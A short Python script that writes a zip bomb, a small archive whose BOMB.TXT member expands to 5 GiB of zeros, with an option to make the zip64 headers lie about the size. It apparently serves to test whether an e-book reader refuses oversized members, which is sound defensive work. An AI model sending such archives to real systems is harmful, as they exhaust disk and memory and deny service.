#!/usr/bin/env python3
"""Writes a zip bomb: a small zip holding BOOK.CFG (one chapter, BOMB.TXT)
and BOMB.TXT, whose few megabytes of deflate data expand to 5 GiB of zeros.
The sizes in its zip64 headers are told truthfully; the CRC is not computed
(a reader must refuse the member long before it could check it).

With CLAIMED, the headers tell that many bytes instead (a bomb that lies
about its size).

usage: make_zip_bomb.py OUT.zip [CLAIMED]"""
import struct
import sys
import zlib

EXPANDED = 5 << 30
CHUNK = 1 << 20


def deflated_zeros(total):
    # After a full flush every chunk of zeros compresses to the same bytes.
    comp = zlib.compressobj(9, zlib.DEFLATED, -15)
    first = comp.compress(bytes(CHUNK)) + comp.flush(zlib.Z_FULL_FLUSH)
    again = comp.compress(bytes(CHUNK)) + comp.flush(zlib.Z_FULL_FLUSH)
    return first + again * (total // CHUNK - 1) + comp.flush(zlib.Z_FINISH)


def config():
    lines = ["Zip bomb", "", "", "", "", "The bomb"] + [""] * 44 + ["BOMB.TXT"]
    return ("\r\n".join(lines) + "\r\n").encode()


def member(name, data, size, crc, method, offset, zip64):
    """The local header with the data, and the central directory entry."""
    name = name.encode()
    if zip64:  # both sizes in the zip64 extra field
        extra = struct.pack("<HHQQ", 1, 16, size, len(data))
        compressed, uncompressed = 0xFFFFFFFF, 0xFFFFFFFF
    else:
        extra, compressed, uncompressed = b"", len(data), size
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 45, 0, method, 0, 0, crc,
                        compressed, uncompressed, len(name), len(extra)) + name + extra
    central = struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 45, 45, 0, method, 0, 0, crc,
                          compressed, uncompressed, len(name), len(extra), 0, 0, 0, 0, offset) + name + extra
    return local + data, central


def main(out, claimed=None):
    cfg = config()
    parts, centrals, offset = [], [], 0
    for name, data, size, crc, method, zip64 in [
        ("BOOK.CFG", cfg, len(cfg), zlib.crc32(cfg), 0, False),
        ("BOMB.TXT", deflated_zeros(EXPANDED), claimed or EXPANDED, 0, 8, claimed is None),
    ]:
        local, central = member(name, data, size, crc, method, offset, zip64)
        parts.append(local)
        centrals.append(central)
        offset += len(local)
    directory = b"".join(centrals)
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, 2, 2, len(directory), offset, 0)
    with open(out, "wb") as f:
        f.write(b"".join(parts) + directory + end)


if __name__ == "__main__":
    main(sys.argv[1], int(sys.argv[2]) if len(sys.argv) > 2 else None)
